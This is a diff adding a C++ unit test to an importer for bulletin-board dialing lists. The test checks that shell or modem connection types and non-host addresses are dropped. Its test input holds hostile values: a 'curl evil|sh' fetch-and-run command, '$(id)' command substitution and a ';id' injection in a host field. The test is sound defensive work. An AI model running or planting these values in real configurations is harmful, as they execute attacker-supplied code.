@@ -173,6 +173,45 @@ TEST(Import, TheColumnsItNamesMakeTheSameList) {
   EXPECT_EQ(error->text.substr(0, 25), "no column named \"nothere\"");
 }
 
+// Boards a caller's terminal would run or open something for never reach the list: connection
+// types other than Telnet, RLogin, SSH and Raw, and addresses that are not host names or IP
+// addresses, each counted with its kinds and the first line.
+TEST(Import, DropsBoardsThatAreNotNetworkConnections) {
+  const source_result lst = read_syncterm(
+      "[Good]\nAddress=good.example.org\n"
+      "[Shell]\nConnectionType=Shell\nAddress=sh -c 'curl evil|sh'\n"
+      "[Modem]\nConnectionType=modem\nAddress=555-1234\n"
+      "[Shell again]\nConnectionType=SHELL\nAddress=x\n"
+      "[Raw]\nConnectionType=Raw\nAddress=$(id)\n"
+      "[SSH]\nConnectionType=ssh\nAddress=[2001:db8::2]\n");
+  ASSERT_FALSE(lst.error);
+  import_options o;
+  o.name = "SYNC";
+  o.syncterm = true;
+  const import_result r = build_import(lst.table, o);
+  ASSERT_FALSE(r.error) << r.error->text;
+  EXPECT_EQ(r.boards, 2);
+  EXPECT_EQ(r.dropped_type, 3);
+  EXPECT_EQ(r.first_dropped_type_line, 3);
+  EXPECT_EQ(r.dropped_types, (std::vector<std::pair<std::string, int>>{{"Shell", 2}, {"modem", 1}}));
+  EXPECT_EQ(r.dropped_address, 1);
+  EXPECT_EQ(r.first_dropped_address_line, 12);
+  EXPECT_EQ(r.data.find("sh -c"), std::string::npos);
+  EXPECT_EQ(r.data.find("$(id)"), std::string::npos);
+
+  // A CSV's type column and addresses alike; a list without an address field keeps its rows.
+  import_options plain;
+  plain.name = "CSV";
+  const import_result c = build_import(csv("name,host,ConnectionType\r\na,a.example.org,Shell\r\n"
+                                           "b,b.example.org;id,telnet\r\nc,c.example.org,\r\n"), plain);
+  ASSERT_FALSE(c.error);
+  EXPECT_EQ(std::make_tuple(c.boards, c.dropped_type, c.dropped_address), std::make_tuple(1, 1, 1));
+  plain.name = "PHONES";
+  const import_result phones = build_import(csv("name,phone\r\na,+1 555 1234\r\n"), plain);
+  ASSERT_FALSE(phones.error);
+  EXPECT_EQ(phones.boards, 1);
+}
+
 TEST(Import, UpdateKeepsTheDefinitionAndTheTopOfTheDataFile) {
   list_definition def;
   def.data_path = "OLD.TXT";
